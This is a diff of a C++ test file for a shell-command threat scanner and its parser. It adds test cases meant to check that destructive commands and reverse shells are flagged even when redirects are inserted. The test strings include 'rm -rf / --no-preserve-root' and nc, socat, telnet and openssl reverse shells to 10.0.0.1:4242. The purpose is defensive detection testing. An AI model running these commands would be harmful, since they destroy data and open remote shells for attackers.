@@ -74,6 +74,7 @@ void expect_commands(const std::vector<Case>& cases) {
 
 TEST(ScanCommand, DestructiveCommandsWhateverTheSpelling) {
   expect_commands({
+      {"rm 2>/dev/null -rf / --no-preserve-root", ThreatLevel::MALICIOUS, "--no-preserve-root"},
       {"rm -rf /", ThreatLevel::MALICIOUS, "Recursive delete"},
       {"rm -fr /*", ThreatLevel::MALICIOUS, "Recursive delete"},
       {"rm -rf ~", ThreatLevel::MALICIOUS, "Recursive delete"},
@@ -139,6 +140,11 @@ TEST(ScanCommand, ReverseAndBindShellsInEveryLanguage) {
        ThreatLevel::MALICIOUS, "Reverse shell"},
       {"rm -f /tmp/p; mknod /tmp/p p && telnet 10.0.0.1 4242 0</tmp/p | /bin/sh 1>/tmp/p",
        ThreatLevel::MALICIOUS, "telnet"},
+      {"mkfifo /tmp/p && /bin/sh 0</tmp/p | nc 10.0.0.1 4242 1>/tmp/p", ThreatLevel::MALICIOUS,
+       "Reverse shell"},
+      // A redirect before the words hides none of them.
+      {"nc 2>/dev/null 10.0.0.1 4242 -e /bin/sh", ThreatLevel::MALICIOUS, "nc hands /bin/sh"},
+      {"true && socat 2>&1 TCP:10.0.0.1:4242 EXEC:/bin/sh", ThreatLevel::MALICIOUS, "socat"},
       {"mkfifo /tmp/s; /bin/sh -i < /tmp/s 2>&1 | openssl s_client -quiet -connect 10.0.0.1:4242 "
        "> /tmp/s",
        ThreatLevel::MALICIOUS, "openssl"},
@@ -527,6 +533,38 @@ TEST(ShellGrammar, AbiFitsTheRuntimeAndPipelinesAreWhole) {
               script.commands[static_cast<std::size_t>(i - 1)].position);
   }
   EXPECT_EQ(script.commands[3].pipeline, -1);
+}
+
+// The grammar reads `cmd 2>/dev/null a b` as one redirect with three targets, and the 0 of
+// `cmd 0<file` as a word; the shell gives the words to the command and the 0 to the redirect.
+TEST(ShellGrammar, WordsAfterARedirectAndDescriptorZeroAreReadAsTheShellDoes) {
+  zc::detail::ShellParser parser;
+  struct Case {
+    const char* script;
+    std::size_t command;
+    std::vector<std::string> words;
+    int fd;  // of the command's first own redirect
+  };
+  const std::vector<Case> cases = {
+      {"nc 2>/dev/null 10.0.0.1 4242 -e sh", 0, {"nc", "10.0.0.1", "4242", "-e", "sh"}, 2},
+      {"sh 0</tmp/p -i", 0, {"sh", "-i"}, 0},
+      {"cat 0</etc/passwd | wc -l", 0, {"cat"}, 0},
+      {"a && sh 0</tmp/p", 1, {"sh"}, 0},
+      {"a && b 2>/dev/null c d", 1, {"b", "c", "d"}, 2},
+      {"ls -l 0 < f", 0, {"ls", "-l", "0"}, -1},  // a space: 0 is a word
+      {"echo x >out y", 0, {"echo", "x", "y"}, -1},
+  };
+  for (const Case& c : cases) {
+    SCOPED_TRACE(c.script);
+    const auto script = parser.parse(c.script);
+    ASSERT_GT(script.commands.size(), c.command);
+    const auto& command = script.commands[c.command];
+    std::vector<std::string> words;
+    for (const auto& w : command.words) words.push_back(w.text);
+    EXPECT_EQ(words, c.words);
+    ASSERT_FALSE(command.redirects.empty());
+    EXPECT_EQ(command.redirects.front().fd, c.fd);
+  }
 }
 
 TEST(ScanUrl, JudgesSchemesHostsPortsAndBlobs) {
